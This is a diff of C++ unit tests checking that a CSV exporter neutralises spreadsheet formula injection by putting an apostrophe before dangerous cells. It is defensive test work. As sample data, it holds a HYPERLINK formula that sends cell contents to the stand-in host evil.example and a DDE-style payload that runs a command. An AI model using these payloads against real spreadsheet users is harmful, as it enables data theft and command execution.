@@ -70,6 +70,19 @@ private Q_SLOTS:
                                         << QByteArray("2024-05-08T18:00:07\r\n");
         QTest::newRow("yes/no") << Value(true) << QByteArray("1\r\n");
         QTest::newRow("integer") << Value(qint64(-42)) << QByteArray("-42\r\n");
+        // Text a spreadsheet would run as a formula goes behind an apostrophe;
+        // numbers, amounts and dates that start with a sign stay numbers.
+        QTest::newRow("formula =") << Value(QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&B2,\"Details\")"))
+                                   << QByteArray("\"'=HYPERLINK(\"\"http://evil.example/?\"\"&B2,\"\"Details\"\")\"\r\n");
+        QTest::newRow("formula @") << Value(QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"))
+                                   << QByteArray("'@SUM(1+1)*cmd|' /C calc'!A0\r\n");
+        QTest::newRow("formula +") << Value(QStringLiteral("+1+1")) << QByteArray("'+1+1\r\n");
+        QTest::newRow("formula -") << Value(QStringLiteral("-2+3")) << QByteArray("'-2+3\r\n");
+        QTest::newRow("leading tab") << Value(QStringLiteral("\t=1+1")) << QByteArray("'\t=1+1\r\n");
+        QTest::newRow("leading CR") << Value(QStringLiteral("\r=1+1")) << QByteArray("\"'\r=1+1\"\r\n");
+        QTest::newRow("sign inside text") << Value(QStringLiteral("a=b+c-d@e")) << QByteArray("a=b+c-d@e\r\n");
+        QTest::newRow("negative money") << Value(*Money::parse(QStringLiteral("-12.50"))) << QByteArray("-12.5\r\n");
+        QTest::newRow("negative double") << Value(-0.25) << QByteArray("-0.25\r\n");
     }
 
     void fields()
@@ -121,6 +134,40 @@ private Q_SLOTS:
         QCOMPARE(cell(4, "bid"), QString());
         QCOMPARE(cell(0, "Close Date"), QStringLiteral("2024-05-08T18:00:00"));
         QCOMPARE(cell(24, "ID"), QStringLiteral("0024"));
+    }
+
+    // What a spreadsheet reads back from awkward cells of other people's
+    // texts: the formulas with an apostrophe before them, everything else as
+    // stored, negative amounts and quantities as numbers.
+    void formulasNeutralised()
+    {
+        TestAppFolder folder;
+        auto db = folder.openAsApplication();
+        const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&B2,\"Details\")");
+        const QString command = QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0");
+        db->execute(QStringLiteral("INSERT INTO selling ([ID], [Item], [Buyer Name], [Remarks], [Buyer Email], "
+                                   "[Shipping Cost], [Quantity], [Close Date]) "
+                                   "VALUES ('-7', '+1+1', :buyer, :remarks, :email, -2.5, -3, '2024-05-08 18:00:00')"),
+                    {{QStringLiteral("buyer"), Value(hyperlink)},
+                     {QStringLiteral("remarks"), Value(command)},
+                     {QStringLiteral("email"), Value(QStringLiteral("ann+bids@example.com"))}});
+        QTemporaryDir out;
+        const QString path = out.filePath(QStringLiteral("selling.csv"));
+        TableExport exporter(db, QStringLiteral("selling"), path);
+        QVERIFY(exporter.writeMore(10));
+        const QList<QStringList> records = readWithPython(path);
+        QCOMPARE(records.size(), 2);
+        const auto cell = [&](const char *column) {
+            return records[1].value(int(records[0].indexOf(QLatin1String(column))));
+        };
+        QCOMPARE(cell("ID"), QStringLiteral("'-7"));
+        QCOMPARE(cell("Item"), QStringLiteral("'+1+1"));
+        QCOMPARE(cell("Buyer Name"), u'\'' + hyperlink);
+        QCOMPARE(cell("Remarks"), u'\'' + command);
+        QCOMPARE(cell("Buyer Email"), QStringLiteral("ann+bids@example.com"));
+        QCOMPARE(cell("Shipping Cost"), QStringLiteral("-2.5"));
+        QCOMPARE(cell("Quantity"), QStringLiteral("-3"));
+        QCOMPARE(cell("Close Date"), QStringLiteral("2024-05-08T18:00:00"));
     }
 
     // A time at a turn of daylight saving time is written as stored, also
